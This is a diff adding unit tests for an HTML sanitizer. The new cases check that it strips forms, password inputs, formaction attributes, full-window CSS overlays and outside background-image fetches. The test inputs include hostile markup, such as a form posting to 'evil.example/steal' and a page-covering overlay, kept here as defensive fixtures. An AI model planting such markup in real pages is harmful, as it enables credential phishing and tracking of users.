@@ -16,6 +16,11 @@ describe('sanitizeHtml', () => {
     ['object', '<object data="x.swf"></object><p>hi</p>', 'object'],
     ['embed', '<embed src="x.swf"><p>hi</p>', 'embed'],
     ['svg script', '<svg><script>alert(1)</script></svg><p>hi</p>', 'script'],
+    ['form', '<form action="https://evil.example/steal"><p>hi</p></form>', 'form'],
+    ['password input', '<p>hi</p><input type="password" name="pw">', 'input'],
+    ['button', '<button formaction="https://evil.example">hi</button>', 'button'],
+    ['select', '<select><option>hi</option></select>', 'select'],
+    ['textarea', '<textarea>hi</textarea>', 'textarea'],
   ])('removes a %s', (_name, html, selector) => {
     const out = parse(sanitizeHtml(html));
     expect(out.querySelector(selector)).toBeNull();
@@ -58,6 +63,35 @@ describe('sanitizeHtml', () => {
     const links = out.querySelectorAll('a');
     expect(links[0].getAttribute('href')).toBe('https://meet.example/room?id=1');
     expect(links[1].getAttribute('href')).toBe('mailto:a@b.example');
+  });
+
+  it.each([
+    ['a fixed full-window overlay', '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 9999; background: white">hi</div>'],
+    ['an absolute box', '<p style="position:absolute;right:0;bottom:0;color:red">hi</p>'],
+    ['a sticky banner', '<div style="position: sticky; inset: 0">hi</div>'],
+    ['a background fetched from outside', '<div style="background-image: url(https://evil.example/t.png)">hi</div>'],
+  ])('takes the positioning out of %s and keeps the text', (_name, html) => {
+    const out = parse(sanitizeHtml(html));
+    const style = out.firstElementChild?.getAttribute('style') ?? '';
+    for (const banned of ['position', 'top', 'left', 'right', 'bottom', 'inset', 'z-index', 'vw', 'vh', 'url(']) {
+      expect(style).not.toContain(banned);
+    }
+    expect(out.textContent).toBe('hi');
+  });
+
+  it('keeps the formatting declarations beside the removed positioning', () => {
+    const el = parse(sanitizeHtml('<span style="position: fixed; color: red; font-weight: bold; width: 50%">x</span>')).querySelector('span');
+    expect(el?.style.position).toBe('');
+    expect(el?.style.color).toBe('red');
+    expect(el?.style.fontWeight).toBe('bold');
+    expect(el?.style.width).toBe('50%');
+  });
+
+  it('drops the form attributes of the elements it keeps', () => {
+    const el = parse(sanitizeHtml('<a href="https://a.example" form="f" formaction="https://evil.example">a</a>')).querySelector('a');
+    expect(el?.hasAttribute('form')).toBe(false);
+    expect(el?.hasAttribute('formaction')).toBe(false);
+    expect(el?.getAttribute('href')).toBe('https://a.example');
   });
 
   it.each([[null], [undefined], ['']])('gives empty markup for %s', (html) => {
